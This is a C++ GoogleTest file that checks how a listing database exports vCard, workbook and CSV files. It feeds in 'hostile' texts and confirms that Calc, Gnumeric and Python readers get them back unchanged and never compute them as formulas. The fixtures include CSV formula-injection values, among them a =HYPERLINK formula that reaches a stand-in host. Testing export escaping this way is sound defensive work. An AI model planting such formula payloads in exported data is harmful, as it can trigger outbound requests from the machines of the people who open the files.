#include "ExternalReaders.h"
#include "ListingDatabase.h"
#include "export/ListingExport.h"

#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <gtest/gtest.h>

// Texts that have broken exports before, each exported and read back by
// readers of that format that are not ours: Debian's vobject and a strict
// line check for vCard, LibreOffice Calc for the workbook, Python's csv module,
// Calc and Gnumeric for both CSV forms.
namespace {

struct HostileText {
    QString text;
    // In each CSV form, where a text that would start a formula is marked; null where as stored.
    QString inSpreadsheetCsv;
    QString inImportCsv;
};

const QString hyperlink = QStringLiteral("=HYPERLINK(\"http://x.example/?q=\"&A1,\"点我\")");

const HostileText hostileTexts[] = {
    {QStringLiteral(";x;y\\,z"), {}, {}},          // vCard component and escape characters
    {QStringLiteral("a,b;c\\d"), {}, {}},          //
    {QStringLiteral("before\u0000after"), {}, {}}, // a NUL inside
    {QStringLiteral("_x0041_"), {}, {}},           // the workbook's own escape form, literally
    {QStringLiteral("_x0041_x0042_"), {}, {}},     // two of them sharing a "_"
    {QStringLiteral("=1+1"), QStringLiteral("'=1+1"), QStringLiteral("'=1+1")}, // would start a formula
    {hyperlink, QLatin1Char('\'') + hyperlink, QLatin1Char('\'') + hyperlink},  // would reach out
    // Digits and blanks compute nothing harmful: as stored for an import.
    {QStringLiteral("+86 10 1234"), QStringLiteral("'+86 10 1234"), {}},
    {QStringLiteral("-5"), {}, {}}, // a number, which computes nothing
    {QStringLiteral("-A1"), QStringLiteral("'-A1"), QStringLiteral("'-A1")},
    {QStringLiteral("@SUM(A1)"), QStringLiteral("'@SUM(A1)"), QStringLiteral("'@SUM(A1)")},
    {QStringLiteral("\t=tab first"), QStringLiteral("'\t=tab first"), QStringLiteral("'\t=tab first")},
    {QStringLiteral("店\"引号\"'单'"), {}, {}},
    // Longer than a vCard line, in characters of one to four octets.
    {QStringLiteral("a") + QStringLiteral("汉字😀").repeated(12), {}, {}},
};

constexpr qsizetype hostileCount = qsizetype(std::size(hostileTexts));

QByteArray readFile(const QString &path) {
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

class HostileTextTest : public ::testing::Test {
protected:
    void SetUp() override {
        for (const HostileText &hostile : hostileTexts) {
            StoredListing l = ListingDatabase::numbered(1);
            l.title = hostile.text;
            l.address = hostile.text;
            l.city = hostile.text;
            l.keyword = hostile.text;
            db.add(l);
        }
    }
    QString exportTo(const char *name, CsvForm form = CsvForm::Spreadsheet) {
        return db.exportTo(name, form);
    }
    ListingDatabase db;
};

} // namespace

TEST_F(HostileTextTest, VCardReaderGivesBackEveryText) {
    const QList<QJsonArray> cards = readBack("read_vcf.py", exportTo("all.vcf"));
    ASSERT_EQ(cards.size(), hostileCount);
    for (qsizetype i = 0; i < cards.size(); ++i) {
        // A contact's texts are trimmed of blanks around them, tabs included.
        const QString text = hostileTexts[i].text.trimmed();
        const QJsonArray &card = cards[i];
        EXPECT_EQ(card[0].toString(), text) << "FN of " << i;
        EXPECT_EQ(card[1].toString(), text) << "N of " << i;
        EXPECT_EQ(card[2].toString(), text) << "ORG of " << i;
        EXPECT_EQ(card[3].toString(), text) << "street of " << i;
        EXPECT_EQ(card[4].toString(), text) << "city of " << i;
    }
}

// Every line ends in CR LF; a long one is folded within 75 octets without
// cutting a character (the reader above unfolds it whole).
TEST_F(HostileTextTest, VCardLinesEndInCrLfAndAreFoldedBetweenCharacters) {
    const QString fault = vcardLineFault(readFile(exportTo("all.vcf")));
    EXPECT_TRUE(fault.isEmpty()) << fault.toStdString();
}

TEST_F(HostileTextTest, CalcReadsEveryWorkbookTextBackAsTextAndNoFormula) {
    const QList<QList<SheetCell>> rows = readWithCalc(exportTo("all.xlsx"));
    ASSERT_EQ(rows.size(), hostileCount);
    for (qsizetype i = 0; i < rows.size(); ++i) {
        const QList<SheetCell> &row = rows[i];
        ASSERT_GE(row.size(), 7) << i;
        for (int column : {1, 2, 3, 4, 5, 6}) // title, both phones, address, city, keyword
            EXPECT_TRUE(row[column].quoted) << "not text: row " << i << " column " << column;
        for (int column : {1, 4, 5, 6})
            EXPECT_EQ(row[column].text, hostileTexts[i].text) << "row " << i << " column " << column;
        EXPECT_EQ(row[3].text, QStringLiteral("020-80000001")) << "the landline as collected";
    }
}

class HostileCsv : public HostileTextTest, public ::testing::WithParamInterface<CsvForm> {};

// Either CSV form holds every text whole; one that would start a formula is
// marked. Opened in a spreadsheet, no cell turns into a formula or loses a
// character: Calc shows the mark and drops a NUL while reading CSV text;
// Gnumeric takes the mark for "this is text", as when typing, and reads a NUL
// as a blank.
TEST_P(HostileCsv, HoldsEveryTextAndNoSpreadsheetComputesOne) {
    const bool import = GetParam() == CsvForm::Import;
    const QString file = exportTo("all.csv", GetParam());
    // A program importing the file does not expect a byte-order mark.
    const QList<QJsonArray> records =
        import ? readBack("read_csv_as_data.py", file).mid(1) : readBack("read_csv.py", file);
    const QList<QList<SheetCell>> calcRows = readWithCalc(file);
    const QList<QList<GnumericCell>> gnumericRows = readWithGnumeric(file);
    ASSERT_EQ(records.size(), hostileCount);
    ASSERT_EQ(calcRows.size(), hostileCount);
    ASSERT_EQ(gnumericRows.size(), hostileCount);
    for (qsizetype i = 0; i < hostileCount; ++i) {
        const HostileText &hostile = hostileTexts[i];
        const QString marked = import ? hostile.inImportCsv : hostile.inSpreadsheetCsv;
        const QString inFile = marked.isNull() ? hostile.text : marked;
        ASSERT_GE(records[i].size(), 7) << i;
        ASSERT_GE(calcRows[i].size(), 7) << i;
        ASSERT_GE(gnumericRows[i].size(), 7) << i;
        for (int column : {1, 4, 5, 6}) {
            EXPECT_EQ(records[i][column].toString().toStdString(), inFile.toStdString())
                << "row " << i << " column " << column;
            EXPECT_EQ(calcRows[i][column].text.toStdString(),
                      QString(inFile).remove(QChar(u'\0')).toStdString())
                << "Calc: row " << i << " column " << column;
            EXPECT_NE(gnumericRows[i][column].kind, QStringLiteral("formula"))
                << "Gnumeric: row " << i << " column " << column;
            EXPECT_EQ(gnumericRows[i][column].text.toStdString(),
                      QString(hostile.text).replace(QChar(u'\0'), u' ').toStdString())
                << "Gnumeric: row " << i << " column " << column;
        }
    }
}

INSTANTIATE_TEST_SUITE_P(Forms, HostileCsv, ::testing::Values(CsvForm::Spreadsheet, CsvForm::Import),
                         [](const auto &info) { return csvFormName(info.param).toStdString(); });
